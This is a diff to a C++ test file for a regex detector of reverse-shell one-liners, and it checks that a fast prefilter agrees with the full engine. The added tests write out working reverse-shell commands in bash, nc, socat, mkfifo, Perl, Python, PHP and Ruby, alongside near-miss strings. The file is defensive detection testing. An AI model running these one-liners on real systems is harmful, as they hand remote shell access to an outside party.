@@ -416,11 +416,21 @@ TEST(Shortcuts, StartsWideAndNarrow) {
     secret.emplace_back(more);
   fetch.emplace_back(40, 'q');
   fetch.emplace_back(std::string(20, ' ') + "(");
+  std::vector<std::string> shell = revShellPieces();
+  for (const char* more : {"bas", "das", "zsh", "ksh", "dash", "Bash", "xsh -i", "s", "soc", "socat", "socat\n",
+                           "socatx", "exec:", "mkfifo", "mkfifo ", "mkfifo\t/f", "xmkfifo", "ope", "open (  STDIN",
+                           "open(stdin", "os . dup2", "os.path", "fso", "fsockopen (", "TCPSocket", "TCPSocket . open(",
+                           "/dev/", "/dev/tcp/", "_/dev/udp/", "nc.", "nC\t", "Ncat ", "NcAt.ExE ", "-e", "-C", "-i",
+                           "<&", " >&", "0>&1", "3", "/", "1/2", "\xE9", "9", "\n\n"})
+    shell.emplace_back(more);
+  shell.emplace_back(40, 'q');
+  shell.emplace_back(70, ' ');
   const startCase cases[] = {
       {"decoding call", pat::kDecodeCall, shortcut::kDecodeCall, decode, 60, 5000},
       {"fetch site", pat::kFetchSite, shortcut::kFetchSite, fetch, 60, 2000},
       {"secret source", pat::kSecretSource, shortcut::kSecretSource, secret, 24, 2000},
       {"identity sent", pat::kIdentitySent, shortcut::kIdentitySent, identityPieces(), 24, 2000},
+      {"remote shell", pat::kRevShellAny, shortcut::kRevShellAny, shell, 60, 2000},
   };
   for (const auto& c : cases) {
     const Regex checked(c.pattern, Regex::Mode::kLatin1, c.shortcut);
@@ -446,6 +456,50 @@ TEST(Shortcuts, StartsWideAndNarrow) {
     shortcut::UseWideSearches(true);
     EXPECT_GT(matched, c.matched) << c.name;
   }
+}
+
+// The one-liners and their near misses, written out, at the text's start
+// and deep in a text where the wide search reads them.
+TEST(Shortcuts, RemoteShellStartsOnOneLiners) {
+  const struct {
+    const char* text;
+    bool match;
+  } cases[] = {
+      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", true},
+      {"zsh\t-i 2>&1 /dev/udp/h/53", true},
+      {"abash -i >& /dev/tcp/10.0.0.1/4444", false},
+      {"cat </dev/tcp/h/80 9 0>&1", false},
+      {"x=/dev/tcp/h/80 0>&1", true},
+      {"nc -e /bin/sh 10.0.0.1 4444", true},
+      {"NCAT.EXE 10.0.0.1 4444 -E cmd.exe", true},
+      {"ncat 10.0.0.1 4444 | -e sh", false},
+      {"sync -e sh", false},
+      {"socat tcp:h:1 exec:'bash -li'", true},
+      {"socat tcp:h:1\nexec:sh", false},
+      {"socatx exec:sh", false},
+      {"mkfifo /tmp/f; cat /tmp/f | /bin/sh -i 2>&1 | nc h 1 >/tmp/f", true},
+      {"mkfifo /tmp/f\n| sh -i | nc h 1", false},
+      {"sh -i <& 3 >& 3", true},
+      {"open(STDIN, \">&S\");", true},
+      {"open(STDOUT, \">&S\");", false},
+      {"os.dup2(s.fileno(),0); pty.spawn(\"/bin/sh\")", true},
+      {"os.path.join(s.fileno(),0) pty.spawn", false},
+      {"$s=fsockopen(\"h\",1);shell_exec('sh <&3');", true},
+      {"c=TCPSocket.new(\"h\",1);while(l=c.gets);IO.popen(l)", true},
+      {"TCPSocket.new is how the base class opens sockets", false},
+  };
+  const Regex checked(pat::kRevShellAny, Regex::Mode::kLatin1, shortcut::kRevShellAny);
+  const Regex engine(pat::kRevShellAny, Regex::Mode::kLatin1);
+  for (const auto& c : cases) {
+    for (const std::string& t : {std::string(c.text), "basic dash of soc, ope: osx fso" + std::string(40, ' ') + c.text}) {
+      ASSERT_EQ(engine.Match(t), c.match) << t;
+      for (bool wide : {true, false}) {
+        shortcut::UseWideSearches(wide);
+        EXPECT_EQ(spans(checked, t), spans(engine, t)) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
+      }
+    }
+  }
+  shortcut::UseWideSearches(true);
 }
 
 // The secret sources' check asks the screen about the files' half and reads
